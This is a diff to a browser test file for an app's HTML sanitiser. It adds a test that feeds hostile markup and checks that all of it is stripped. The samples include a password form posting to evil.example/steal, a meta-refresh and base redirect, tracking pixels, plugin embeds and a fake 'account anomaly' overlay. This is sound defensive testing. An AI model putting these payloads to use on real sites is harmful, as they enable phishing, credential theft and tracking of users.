@@ -210,10 +210,15 @@ describe('toast and loading overlay', () => {
 })
 
 describe('markup sanitiser', () => {
-  test('keeps a sandboxed https player and web links, and drops what can run code', async () => {
+  async function ready(): Promise<Page> {
     const { page } = await signedIn()
     // The sanitiser is no part of the first load: it arrives on idle after the first screen.
     await page.waitForFunction(() => (window as any).__morvaneTest.sanitizeHtml('<b>x</b>') === '<b>x</b>', undefined, { timeout: 15_000 })
+    return page
+  }
+
+  test('keeps a sandboxed https player and web links, and drops what can run code', async () => {
+    const page = await ready()
     const out = await page.evaluate(() => {
       const clean = (window as any).__morvaneTest.sanitizeHtml as (h: string) => string
       const box = document.createElement('div')
@@ -244,5 +249,39 @@ describe('markup sanitiser', () => {
       frames: [['https://player.example.com/v/1', 'allow-scripts allow-same-origin allow-presentation', '300', true]],
       text: '文字链接',
     })
+  })
+
+  test('drops forms and fields, styles, media and plugins, outside pictures and frames of the app’s own hosts, without tripping the policy', async () => {
+    const page = await ready()
+    const cases: Array<[string, string]> = [
+      ['<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
+      ['<textarea>x</textarea><select><option>1</option></select><fieldset><legend>l</legend></fieldset><datalist><option>d</option></datalist>', 'textarea, select, option, fieldset, legend, datalist'],
+      ['<input autofocus onfocus="x()"><div autofocus tabindex="0">聚焦</div>', 'input, [autofocus], [onfocus]'],
+      ['<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css"><p style="position:fixed;inset:0;background:url(https://evil.example/p.gif)">账号异常</p>', 'style, link, [style]'],
+      ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">', 'meta, base'],
+      ['<object data="https://evil.example/x"></object><embed src="https://evil.example/y">', 'object, embed'],
+      ['<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio><picture><source srcset="https://evil.example/s.png"></picture>', 'video, audio, source, picture'],
+      ['<img src="https://evil.example/pixel.gif"><img src="x.png" srcset="https://evil.example/2x.png 2x"><table background="https://evil.example/b.png"><tr><td>t</td></tr></table>', 'img[src^="https://evil"], [srcset], [background]'],
+      ['<svg><image href="https://evil.example/q.png"></image></svg><math><mi>x</mi></math>', 'svg, math, image'],
+      ['<map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map><dialog open>假通知</dialog>', 'map, area, dialog'],
+    ]
+    for (const [markup, gone] of cases) {
+      const left = await page.evaluate(
+        ([html, selector]) => {
+          const clean = (window as any).__morvaneTest.sanitizeHtml as (h: string) => string
+          const box = document.createElement('div')
+          box.innerHTML = clean(html)
+          return box.querySelectorAll(selector).length
+        },
+        [markup, gone] as const,
+      )
+      expect(left, markup).toBe(0)
+    }
+    // the text stays; the style element's text goes with it
+    const text = await page.evaluate(() => (window as any).__morvaneTest.sanitizeHtml('<style>p{}</style><p style="color:red" onclick="x()">账号异常</p>'))
+    expect(text).toBe('<p>账号异常</p>')
+    // a picture of the image host stays
+    const local = await page.evaluate((src) => (window as any).__morvaneTest.sanitizeHtml(`<img src="${src}">`), stack.url + '/img/avatar/a.png')
+    expect(local).toContain('/img/avatar/a.png')
   })
 })
